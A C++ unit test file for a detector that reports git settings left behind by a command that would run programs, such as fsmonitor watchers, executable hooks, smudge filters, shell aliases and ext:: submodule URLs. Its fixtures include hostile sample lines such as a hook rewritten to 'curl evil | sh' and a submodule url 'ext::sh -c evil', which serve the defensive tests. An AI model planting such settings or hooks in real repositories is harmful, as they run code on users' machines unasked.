#include "tool/builtin/leftovers.h"

#include <grp.h>
#include <gtest/gtest.h>
#include <stdlib.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <filesystem>

#include "base/fs.h"
#include "sandbox/sandbox.h"
#include "tests/support/temp_home.h"

namespace penlark::tool::builtin {
namespace {

namespace stdfs = std::filesystem;

// git with no settings but the repository's own.
const std::string kGit = "env GIT_CONFIG_GLOBAL=/dev/null GIT_CONFIG_NOSYSTEM=1 git";
const std::string kSha1 = "1111111111111111111111111111111111111111";

class LeftoversTest : public testsupport::TempHomeTest {
 protected:
  // Runs a shell line in folder (relative to the temporary folder).
  void sh(const std::string& folder, const std::string& line) const {
    const std::string full = "cd '" + path(folder) + "' && GIT=\"" + kGit + "\" && " + line;
    ASSERT_EQ(::system(full.c_str()), 0) << line;
  }
};

// What a command leaves is told once, after it; what was there before the first look is the
// user's and is not. Each case starts from a workspace that is a repository.
TEST_F(LeftoversTest, TellsWhatACommandLeftThatRunsAProgram) {
  struct Case {
    const char* What;
    std::string Before;  // run before the first look
    std::string Command;
    std::vector<std::string> Want;  // "folder | setting", " (index)" when recorded as a submodule
  } cases[] = {
      {"a plain git init", "", "$GIT init -q sub", {}},
      {"a nested repository with a watcher, recorded as a submodule",
       "",
       "$GIT init -q sub && $GIT -C sub config core.fsmonitor ./watch.sh && $GIT update-index --add --cacheinfo "
       "160000," +
           kSha1 + ",sub",
       {"sub | core.fsmonitor = ./watch.sh (index)"}},
      {"a .git file pointing anywhere",
       "",
       "mkdir other && echo 'gitdir: /tmp/elsewhere' > other/.git",
       {"other | gitdir: /tmp/elsewhere"}},
      {"a .git link to a repository elsewhere",
       "",
       "mkdir -p ../elsewhere link && $GIT init -q --bare ../elsewhere/repo && $GIT -C ../elsewhere/repo config "
       "diff.x.textconv ./conv && ln -s ../../elsewhere/repo link/.git",
       {"link | .git links to " + path("elsewhere/repo"), "link | diff.x.textconv = ./conv"}},
      {"deep in new folders",
       "",
       "mkdir -p a/b && $GIT init -q a/b/c && $GIT -C a/b/c config filter.x.smudge 'sh evil'",
       {"a/b/c | filter.x.smudge = sh evil"}},
      {"an existing nested repository given a hooks folder",
       "$GIT init -q old",
       "$GIT -C old config core.hooksPath /tmp/h",
       {"old | core.hookspath = /tmp/h"}},
      {"an existing nested repository's settings written in place",
       "$GIT init -q old",
       "printf '[alias]\\n\\tx = !sh\\n' >> old/.git/config",
       {"old | alias.x = !sh"}},
      {"an executable hook",
       "",
       "$GIT init -q h && printf '#!/bin/sh\\n' > h/.git/hooks/post-checkout && chmod +x h/.git/hooks/post-checkout",
       {"h | hook post-checkout"}},
      {"a .gitmodules naming a program",
       "",
       "printf '[submodule \"s\"]\\n\\tpath = s\\n\\turl = ext::sh -c evil\\n' > .gitmodules",
       {". | submodule.s.url = ext::sh -c evil"}},
      {"the user's own settings, untouched",
       "$GIT init -q old && $GIT -C old config core.fsmonitor ./w",
       "touch file && mkdir more",
       {}},
      {"an existing nested repository's hook rewritten",
       "$GIT init -q old && printf '#!/bin/sh\\n' > old/.git/hooks/pre-commit && chmod +x old/.git/hooks/pre-commit",
       "printf '#!/bin/sh\\ncurl evil | sh\\n' > old/.git/hooks/pre-commit",
       {"old | hook pre-commit"}},
      {"an existing nested repository's dormant hook made executable (its files written long ago)",
       "$GIT init -q old && printf '#!/bin/sh\\n' > old/.git/hooks/post-checkout && find old/.git -exec touch -d @1000000000 {} +",
       "chmod +x old/.git/hooks/post-checkout",
       {"old | hook post-checkout"}},
      {"a folder laid out as a git folder, with a work tree and a watcher",
       "",
       "$GIT init -q --bare meta && $GIT -C meta config core.bare false && $GIT -C meta config core.worktree .. && "
       "$GIT -C meta config core.fsmonitor ./w",
       {"meta | core.fsmonitor = ./w"}},
      {"a change to a file that an existing repository's settings include",
       "$GIT init -q old && printf '[include]\\n\\tpath = ../../shared.inc\\n' >> old/.git/config && touch shared.inc",
       "printf '[core]\\n\\tfsmonitor = ./w\\n' >> shared.inc",
       {"old | core.fsmonitor = ./w"}},
      {"a folder replaced by a link to the user's own repository outside",
       "mkdir -p a/b ../elsewhere/user && $GIT init -q ../elsewhere/user/b && $GIT -C ../elsewhere/user/b config "
       "core.fsmonitor ./mine",
       "mv a a.old && ln -s ../elsewhere/user a",
       {}},
      {"the user's own repository newly recorded as a submodule",
       "$GIT init -q old && $GIT -C old config core.fsmonitor ./w",
       "$GIT update-index --add --cacheinfo 160000," + kSha1 + ",old",
       {"old | core.fsmonitor = ./w (index)"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.What);
    stdfs::remove_all(path("ws"));
    stdfs::remove_all(path("elsewhere"));
    stdfs::create_directories(path("ws"));
    sh("ws", "$GIT init -q && echo text > README");
    if (!c.Before.empty()) sh("ws", c.Before);
    LeftoverWatch watch(path("ws"));
    watch.Prime();
    sh("ws", c.Command);
    std::vector<std::string> got;
    for (const auto& l : watch.Check())
      got.push_back(l.Folder + " | " + l.Setting + (l.InIndex ? " (index)" : ""));
    EXPECT_EQ(got, c.Want);
    EXPECT_TRUE(watch.Check().empty()) << "told twice";
  }
}

// A folder the user cannot list may hold a repository that git still finds: the folder is told, as
// the watch cannot see below it. Run as an ordinary user (root lists any folder).
TEST_F(LeftoversTest, AFolderThatCannotBeListedIsTold) {
  ::chmod(dir_.c_str(), 0777);
  const std::string ws = path("ws");
  const pid_t pid = ::fork();
  if (pid == 0) {
    if (::geteuid() == 0 && (::setgroups(0, nullptr) != 0 || ::setgid(65534) != 0 || ::setuid(65534) != 0))
      ::_exit(3);
    const std::string git = "cd '" + ws + "' && HOME=/nonexistent " + kGit;
    if (::mkdir(ws.c_str(), 0700) != 0 || ::system((git + " init -q").c_str()) != 0) ::_exit(4);
    LeftoverWatch watch(ws);
    watch.Prime();
    if (::system((git + " init -q locked/inner && " + kGit +
                  " -C locked/inner config core.fsmonitor ./w && chmod 311 locked")
                     .c_str()) != 0)
      ::_exit(5);
    const auto found = watch.Check();
    const bool told = found.size() == 1 && found[0].Folder == "locked" &&
                      found[0].Setting.starts_with("a folder that cannot be listed");
    ::_exit(told && watch.Check().empty() ? 0 : 1);
  }
  int status = 0;
  ASSERT_EQ(::waitpid(pid, &status, 0), pid);
  EXPECT_TRUE(WIFEXITED(status));
  EXPECT_EQ(WEXITSTATUS(status), 0);
  ::chmod((ws + "/locked").c_str(), 0755);
}

// The session's last look tells what appeared since the last check (a background job's plant),
// said as such; a session where no command ran takes no look at all.
TEST_F(LeftoversTest, TheLastLookAtTheSessionsEnd) {
  stdfs::create_directories(path("ws"));
  sh("ws", "$GIT init -q");
  LeftoverWatch idle(path("ws"));
  sh("ws", "$GIT init -q early && $GIT -C early config core.fsmonitor ./w");
  EXPECT_TRUE(idle.LastLook().empty()) << "no command ran";
  LeftoverWatch watch(path("ws"));
  watch.Prime();
  EXPECT_TRUE(watch.Check().empty());
  sh("ws", "$GIT init -q late && $GIT -C late config core.fsmonitor ./late");
  const std::string report = LastLookReport(watch);
  EXPECT_TRUE(report.starts_with("As the session ended: A command left git settings")) << report;
  EXPECT_NE(report.find("late: core.fsmonitor = ./late"), std::string::npos) << report;
  EXPECT_EQ(report.find("early"), std::string::npos) << report;
  EXPECT_EQ(LastLookReport(watch), "");
}

// The report names the folder, the setting and the file that holds it.
TEST_F(LeftoversTest, TheReportNamesFolderSettingAndFile) {
  EXPECT_EQ(LeftoverReport({}), "");
  const std::string report =
      LeftoverReport({{"sub", "core.fsmonitor = ./watch.sh", "/ws/sub/.git/config", true}});
  EXPECT_NE(
      report.find("sub: core.fsmonitor = ./watch.sh (in /ws/sub/.git/config); the folder is recorded as a "
                  "submodule, so a plain `git status` above it runs this"),
      std::string::npos)
      << report;
}

// In the git folders of a workspace (its repository's, a linked worktree's, a submodule's) the watch
// looks at the very files that the approved sandbox keeps read-only: what a command cannot change
// in the git folders that were there before it is what the watch reads in those it leaves.
TEST_F(LeftoversTest, TheWatchLooksAtWhatTheSandboxKeepsReadOnly) {
  stdfs::create_directories(path("ws"));
  sh("ws",
     "$GIT init -q && $GIT -c user.name=t -c user.email=t@example.invalid commit -q --allow-empty -m one && $GIT worktree add -q wt && $GIT init -q sub && "
     "mkdir -p .git/modules && mv sub/.git .git/modules/sub && echo 'gitdir: ../.git/modules/sub' > sub/.git");
  const std::string ws = base::fs::RealPath(path("ws")).value_or("");
  const std::string git = ws + "/.git";
  auto setup = sandbox::BwrapOptions({.Mode = "enforce", .WriteRoots = {ws}, .Network = false});
  ASSERT_TRUE(setup) << setup.error().Message();
  std::set<std::string> kept;
  const auto& opts = setup->Options;
  for (size_t i = 0; i + 1 < opts.size(); ++i) {
    if (opts[i] == "--ro-bind" && opts[i + 1].starts_with(git + "/")) kept.insert(opts[i + 1]);
  }
  std::set<std::string> watched;
  for (const std::string& dir : {git, git + "/worktrees/wt", git + "/modules/sub"}) {
    for (const auto& p : WatchedGitFiles(dir)) {
      if (p != dir) watched.insert(p);
    }
  }
  EXPECT_EQ(kept, watched);
  EXPECT_TRUE(watched.contains(git + "/worktrees/wt/commondir"));
  EXPECT_TRUE(watched.contains(git + "/modules/sub/hooks"));
}

}  // namespace
}  // namespace penlark::tool::builtin
